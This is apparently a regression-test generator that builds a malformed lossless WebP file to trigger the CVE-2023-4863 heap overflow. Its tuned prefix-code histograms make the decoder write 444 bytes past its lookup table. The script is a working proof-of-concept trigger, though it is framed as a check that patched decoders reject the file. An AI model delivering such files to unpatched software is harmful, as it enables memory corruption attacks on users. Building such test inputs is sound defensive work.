#!/usr/bin/env python3
"""Writes a hostile lossless WebP file that the WebP decoder must refuse quietly.

The file targets the 2023 lossless-decoder heap overflow (CVE-2023-4863).
Decoders of that time reserved, for each group of five prefix codes, a fixed
number of lookup-table entries: the worst case for a *complete* code of each
alphabet with 8-bit root tables (654 for green without a colour cache, 630 for
red, blue and alpha, 410 for distance: 2954 in all). They filled the tables
while reading a code and only afterwards checked that the code was complete.
An incomplete code gets an oversized last second-level table, so it can write
further than any complete code of its alphabet.

Here the first four codes are valid and each hits its worst case exactly, so
the distance code starts at entry 2544 with 410 entries left. The distance code
is incomplete and its last second-level table reaches entry 521 of its own
range, i.e. 111 entries (444 bytes) past the end of the reserved block. A fixed
decoder rejects the incomplete code before writing anything and reports a
bitstream error.

Usage: make_webp_huffman_overflow.py OUTFILE
"""

import struct
import sys

# Code-length histograms, {code length: number of symbols}. Found by searching
# for the largest table each alphabet can be made to need.
GREEN_LENGTHS = {1: 1, 3: 1, 9: 147, 10: 69, 11: 25, 12: 33, 13: 1, 14: 1, 15: 2}
RGB_LENGTHS = {1: 1, 3: 1, 9: 147, 10: 77, 11: 25, 12: 1, 13: 1, 14: 1, 15: 2}
DISTANCE_LENGTHS = {9: 9, 10: 1, 11: 9, 12: 1, 13: 1, 14: 1, 15: 18}

ALPHABET_SIZES = (256 + 24, 256, 256, 256, 40)  # green, red, blue, alpha, distance

# Order in which the lengths of the code-length code are stored.
CODE_LENGTH_CODE_ORDER = (17, 18, 0, 1, 2, 3, 4, 5, 16, 6, 7, 8, 9, 10, 11, 12,
                          13, 14, 15)


class BitWriter:
    """Least-significant-bit-first writer, as the lossless format reads."""

    def __init__(self):
        self.value = 0
        self.nbits = 0

    def bits(self, value, count):
        assert 0 <= value < (1 << count)
        self.value |= value << self.nbits
        self.nbits += count

    def code(self, code, length):
        # Prefix codes are read one bit at a time, most significant bit first.
        for shift in range(length - 1, -1, -1):
            self.bits((code >> shift) & 1, 1)

    def data(self):
        return self.value.to_bytes((self.nbits + 7) // 8, "little")


def kraft(histogram):
    """Sum of 2^-length over the symbols, scaled by 2^15 (2^15 = complete)."""
    return sum(n << (15 - length) for length, n in histogram.items())


def lengths_for(histogram, alphabet_size):
    """Per-symbol code lengths: the shortest codes go to the lowest symbols."""
    lengths = [length for length in sorted(histogram)
               for _ in range(histogram[length])]
    assert len(lengths) <= alphabet_size
    return lengths + [0] * (alphabet_size - len(lengths))


def write_prefix_code(writer, lengths):
    """Stores a normal (not simple) prefix code.

    The code-length code gives each literal length 0..15 a 4-bit code, so each
    symbol's length is written as its own 4-bit code, without repeats.
    """
    writer.bits(0, 1)                            # not a simple code
    writer.bits(len(CODE_LENGTH_CODE_ORDER) - 4, 4)
    for symbol in CODE_LENGTH_CODE_ORDER:
        writer.bits(4 if symbol < 16 else 0, 3)
    writer.bits(0, 1)                            # lengths for the whole alphabet
    for length in lengths:
        writer.code(length, 4)                   # canonical code of literal n is n


def lossless_bitstream():
    writer = BitWriter()
    writer.bits(0x2F, 8)                         # lossless signature
    writer.bits(1 - 1, 14)                       # width 1
    writer.bits(1 - 1, 14)                       # height 1
    writer.bits(0, 1)                            # no alpha
    writer.bits(0, 3)                            # version 0
    writer.bits(0, 1)                            # no transform
    writer.bits(0, 1)                            # no colour cache
    writer.bits(0, 1)                            # one prefix-code group
    histograms = (GREEN_LENGTHS, RGB_LENGTHS, RGB_LENGTHS, RGB_LENGTHS,
                  DISTANCE_LENGTHS)
    for histogram, size in zip(histograms, ALPHABET_SIZES):
        write_prefix_code(writer, lengths_for(histogram, size))
    # Padding so that no decoder stops for lack of data before the tables.
    return writer.data() + bytes(16)


def webp_file():
    # The first four codes are complete, as a decoder requires; only the
    # distance code is left incomplete.
    assert all(kraft(h) == 1 << 15 for h in (GREEN_LENGTHS, RGB_LENGTHS))
    assert kraft(DISTANCE_LENGTHS) < 1 << 15
    chunk = lossless_bitstream()
    if len(chunk) % 2:
        chunk += b"\0"
    body = b"WEBP" + b"VP8L" + struct.pack("<I", len(chunk)) + chunk
    return b"RIFF" + struct.pack("<I", len(body)) + body


def main(argv):
    if len(argv) != 2:
        sys.stderr.write("usage: make_webp_huffman_overflow.py OUTFILE\n")
        return 2
    with open(argv[1], "wb") as out:
        out.write(webp_file())
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv))
